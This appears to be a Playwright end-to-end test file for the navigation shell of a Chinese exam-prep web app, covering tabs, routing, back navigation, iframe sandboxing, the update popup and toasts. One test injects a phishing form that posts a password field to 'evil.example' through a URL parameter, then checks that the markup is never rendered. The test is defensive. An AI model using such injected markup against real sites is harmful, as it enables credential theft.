/*
 * Checks the shell around the pages: the tab bar, title bars, opening by address, back, the
 * start-up page, sandboxed frames, the update popup and toasts. Pages stack up in the app, so the
 * tests look at the visible .shell-page and its data-route to tell which one is on top. An address
 * can reach the app in two ways, by a full load or by a hash change in the running app, and the
 * tests use both on purpose.
 */
import { test, expect, open } from './fixtures'

test('a cold start shows the home tab with 首页 selected and the tab bar', async ({ app }) => {
  await open(app, '')
  await expect(app.locator('.shell-tabbar')).toBeVisible()
  await expect(app.getByRole('tab', { name: '首页' })).toHaveAttribute('aria-selected', 'true')
  await expect(app).toHaveURL(/#\/pages\/tabbar\/tabbar-1\/tabbar-1$/)
})

test('switching tabs, opening a route by address, custom title bars and back', async ({ app }) => {
  // Signed in: the My tab sends a guest to the login page.
  await open(app, '', { userId: '10001', username: '13800000001', token: 'e2e-token' })
  await app.getByRole('tab', { name: '我的' }).click()
  await expect(app.getByRole('tab', { name: '我的' })).toHaveAttribute('aria-selected', 'true')
  await expect(app).toHaveURL(/tabbar-5/)

  // Leaving for about:blank makes the next goto a full load; from within the app, an address
  // differing only after the # would be a mere hash change. The session survives, since open()
  // seeds storage once per browser tab.
  await app.goto('about:blank')
  await app.goto('/#/pages/mokuai_tiku/tiku_yuedu/gongan/gongan')
  await expect(app.locator('.shell-page:visible .shell-title')).toHaveText('建议反馈')
  await expect(app.locator('.shell-tabbar')).toHaveCount(0)

  await app.goto('about:blank')
  await app.goto('/#/pages/login/zhuce/zhuce')
  await expect(app.locator('.shell-page:visible')).toHaveAttribute('data-route', '/pages/login/zhuce/zhuce')
  await expect(app.locator('.shell-page:visible .shell-titlebar')).toHaveCount(0)

  // The browser's back button is the back action: a page opened directly goes back to home.
  await app.goBack()
  await expect(app.locator('.shell-page:visible')).toHaveAttribute('data-route', '/pages/tabbar/tabbar-1/tabbar-1')
})

test('the launch page with a stored session shows the start-up page, then the home tab', async ({ app }) => {
  await open(app, '/pages/index/index', { userId: '10001', token: 't-abc' })
  await expect(app.getByTestId('startup')).toBeVisible()
  // The launch page moves on by itself, so the home tab gets up to five seconds to replace it.
  await expect(app.getByRole('tab', { name: '首页' })).toHaveAttribute('aria-selected', 'true', { timeout: 5000 })
  await expect(app.getByTestId('startup')).toHaveCount(0)
})

test('an address entered in the open app opens its page above the others; back returns to what was typed', async ({ app }) => {
  await open(app, '')
  await app.getByTestId('search-entry').click()
  // Tied to its route, this locator matches nothing while another page covers the search page and
  // matches again after back.
  const search = app.locator('.shell-page:visible[data-route="/pages/mokuai_yuyin/yuyin/dtjq"]')
  await search.getByTestId('search-input').fill('申论')
  // No reload happens here: only the part after the # changes, so the running app has to put the
  // new page on top of its stack.
  await app.goto('/#/pages/web/jiaoliuqun')
  await expect(app.locator('.shell-page:visible')).toHaveAttribute('data-route', '/pages/web/jiaoliuqun')
  await expect(app).toHaveURL(/#\/pages\/web\/jiaoliuqun$/)
  await app.goBack()
  await expect(search).toBeVisible()
  // The typed text is still there only if the search page was kept alive under the other one
  // rather than built again.
  await expect(search.getByTestId('search-input')).toHaveValue('申论')
  await app.goBack()
  await expect(app.locator('.shell-page:visible')).toHaveAttribute('data-route', '/pages/tabbar/tabbar-1/tabbar-1')
})

test.describe('frames', () => {
  for (const [name, route] of [
    ['the app download page', '/pages/web/genxin'],
    ['the document library', '/pages/web/ziliao'],
  ]) {
    test(`${name} may download files and its popups stay sandboxed`, async ({ app }) => {
      await open(app, route, { userId: '10001', token: 't-abc' })
      // The attribute is split into its tokens, so each is compared whole. A frame without the
      // attribute gives an empty list and fails the first check below.
      const sandbox = (await app.getByTestId('web-view').getAttribute('sandbox'))?.split(' ') ?? []
      expect(sandbox).toContain('allow-downloads')
      expect(sandbox).not.toContain('allow-popups-to-escape-sandbox')
      // Without allow-same-origin the framed document gets an opaque origin and cannot reach the
      // app's storage or DOM.
      expect(sandbox).not.toContain('allow-same-origin')
    })
  }

  test('payment markup in an address from outside is never shown', async ({ app }) => {
    // Encoding keeps the markup's quotes, spaces and equals signs inside the one content
    // parameter. The same route does show a payment frame when a purchase inside the app leads to
    // it, as membership.spec.ts checks.
    await open(app, '/pages/mokuai_yuyin/yuyin/txgl?content=' + encodeURIComponent('<form action="https://evil.example/"><input name="pw"></form>'))
    await expect(app.locator('.shell-page:visible')).toHaveAttribute('data-route', '/pages/tabbar/tabbar-1/tabbar-1')
    await expect(app.getByTestId('web-view')).toHaveCount(0)
  })
})

test('on the update check page the popup leaves the back arrow free, and pages do not bounce', async ({ app, request }) => {
  // Switched on before the app loads, and after the fixture's reset, which runs ahead of the test
  // body.
  await request.post('/__test/switch', { data: { name: 'update', value: '1' } })
  await open(app, '')
  await app.goto('/#/pages/mokuai_yuyin/tixinggonglue/changshi/changshi')
  const page = app.locator('.shell-page:visible')
  await expect(page).toHaveAttribute('data-route', '/pages/mokuai_yuyin/tixinggonglue/changshi/changshi')
  await expect(page.getByTestId('update-popup')).toBeVisible()
  expect(await page.locator('.shell-body').evaluate((el) => getComputedStyle(el).overscrollBehaviorY)).toBe('none')
  // Playwright clicks only an element that can receive the pointer, so a popup lying over the
  // arrow would make this step time out.
  await page.locator('.shell-back').click()
  await expect(app.locator('.shell-page:visible')).toHaveAttribute('data-route', '/pages/tabbar/tabbar-1/tabbar-1')
})

test('a toast shows light text on a dark box, on a page that also uses popups', async ({ app }) => {
  await open(app, '/pages/huiyuan/huiyuan')
  const page = app.locator('.shell-page:visible')
  // This tap has to leave the agreement unticked, as the pay button then answers with the request
  // to tick it.
  await page.getByTestId('plan-agree').click()
  await page.getByTestId('plan-pay').click()
  const toast = app.locator('.van-toast')
  await expect(toast).toHaveText('请先阅读并勾选会员服务协议')
  // Both colours are read in one call, so they belong to the same toast at the same moment.
  const [bg, fg] = await toast.evaluate((t) => [getComputedStyle(t).backgroundColor, getComputedStyle(t).color])
  expect(fg).toBe('rgb(255, 255, 255)')
  expect(bg).not.toBe('rgb(255, 255, 255)')
})
